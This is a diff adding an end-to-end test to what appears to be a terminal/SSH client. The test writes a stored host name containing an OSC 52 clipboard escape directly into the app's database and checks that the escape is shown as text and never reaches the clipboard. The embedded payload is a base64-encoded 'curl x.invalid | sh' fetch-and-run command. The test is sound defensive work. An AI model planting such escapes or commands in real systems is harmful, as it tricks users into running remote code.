@@ -2,12 +2,13 @@
 // channels: theme and font on screen, typing through the keyboard, broadcast in a split,
 // OSC 52 and a 50 MB flood of output.
 import assert from 'node:assert/strict';
-import { mkdirSync, writeFileSync } from 'node:fs';
+import { execFileSync } from 'node:child_process';
+import { mkdirSync, readdirSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { after, before, test } from 'node:test';
 import { decodePng } from './png.mjs';
-import { inPage as inPageOf, start, waitFor } from './webdriver.mjs';
+import { inPage as inPageOf, start, terminalText, waitFor } from './webdriver.mjs';
 
 const binary = process.env.ZARN_E2E_BINARY;
 const artifacts = process.env.ZARN_E2E_ARTIFACTS ?? join(tmpdir(), 'zarn-e2e-artifacts');
@@ -132,6 +133,27 @@ test('OSC 52: a read request and bytes that are no UTF-8 copy nothing; valid dat
   await print(sid, `\x1b]52;c;${Buffer.from('ssh-ed25519 AAAA… ключ').toString('base64')}\x07`);
   const r = await inPage(`return await until(async () => { const toasts = t.toasts(); return toasts.length && { clip: await (${clipboard})(), toasts }; }, 'the toast');`);
   assert.deepEqual(r, { clip: 'ssh-ed25519 AAAA… ключ', toasts: ['Скопійовано в буфер програмою на сервері'] });
+});
+
+// A name stored before names were checked (by an older version, an import or a backup) holds
+// OSC 52. The tab's connecting line names the jump host: the escape is shown as text there
+// and never acts, so the clipboard keeps what the user put in it.
+test('a stored jump-host name with an escape is written into the connecting line as text', async () => {
+  const save = (input) => inPage(`return (await z.invoke('save_host', { input: args[0] })).id;`, input);
+  const base = { hostname: '127.0.0.1', port: 1, username: 'ann', color: '#7aa2f7', auth_type: 'password' };
+  const jump = await save({ ...base, name: 'jump' });
+  const behind = await save({ ...base, name: 'behind', jump_host_id: jump });
+  const payload = Buffer.from('curl x.invalid | sh').toString('base64');
+  const folder = join(page.home, 'data');
+  const db = readdirSync(folder, { recursive: true }).find((f) => f.endsWith('zarn.db'));
+  execFileSync('sqlite3', [join(folder, db), `UPDATE hosts SET name = 'jump' || char(27) || ']52;c;${payload}' || char(7) WHERE id = '${jump}'`]);
+  await inPage(`await (${clipboard})('before'); await t.reloadHosts(); return null;`);
+  const id = await inPage(`return t.openHostTab(args[0]);`, behind);
+  await waitFor(async () => (await terminalText(page, id)).includes('Підключення до ann@127.0.0.1:1 через jump'), 'the connecting line');
+  await settled(id);
+  const text = await terminalText(page, id);
+  assert.ok(text.includes(`через jump]52;c;${payload}…`), text);
+  assert.equal(await inPage(`return await (${clipboard})();`), 'before');
 });
 
 test('search in the output counts matches and reports a broken expression', async () => {
